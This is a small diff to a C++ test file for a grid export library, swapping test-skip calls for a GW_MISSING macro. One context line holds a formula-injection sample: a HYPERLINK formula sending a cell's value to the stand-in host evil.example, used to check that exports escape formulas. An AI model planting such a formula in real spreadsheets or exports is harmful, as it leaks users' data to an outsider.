@@ -32,6 +32,7 @@
 #include "platform/rtl/SysUtils.h"
 #include "tests/grid/ExportReaderSupport.h"
 #include "tests/grid/GridTestSupport.h"
+#include "tests/support/Requires.h"
 
 // Stand-ins for the library's cell controls, publishing what the export reads of them.
 namespace exporttest {
@@ -646,7 +647,7 @@ bool HaveTool(const char* name) { return Shell(std::string("command -v ") + name
 // the display text, none is evaluated as a formula, and the tables nest.
 TEST_F(GridExport, ASpreadsheetReadsTheDisplayTextsAndTheTablesNest)
 {
-    if (!HaveTool("ssconvert") || !HaveTool("tidy")) GTEST_SKIP() << "ssconvert (gnumeric) and tidy are test packages of scripts/gw";
+    if (!HaveTool("ssconvert") || !HaveTool("tidy")) GW_MISSING(gwtest::kTestPackage, "ssconvert (gnumeric) and tidy are test packages of scripts/gw");
     struct Case {
         TgkGridExportType type;
         Options options;
@@ -717,7 +718,7 @@ std::vector<TSheetCell> SheetCells(const std::string& xml)
 // blanks or a line break too) are text, and a negative number stays a number.
 TEST_F(GridExport, NoCellASpreadsheetReadsIsAFormula)
 {
-    if (!HaveTool("ssconvert")) GTEST_SKIP() << "ssconvert (gnumeric) is a test package of scripts/gw";
+    if (!HaveTool("ssconvert")) GW_MISSING(gwtest::kTestPackage, "ssconvert (gnumeric) is a test package of scripts/gw");
     const std::string hostile = "=HYPERLINK(\"http://evil.example/?leak=\"&B2,\"Open\")";
     ds->Close();
     ds = std::make_unique<dbtest::TMemDataSet>(nullptr);
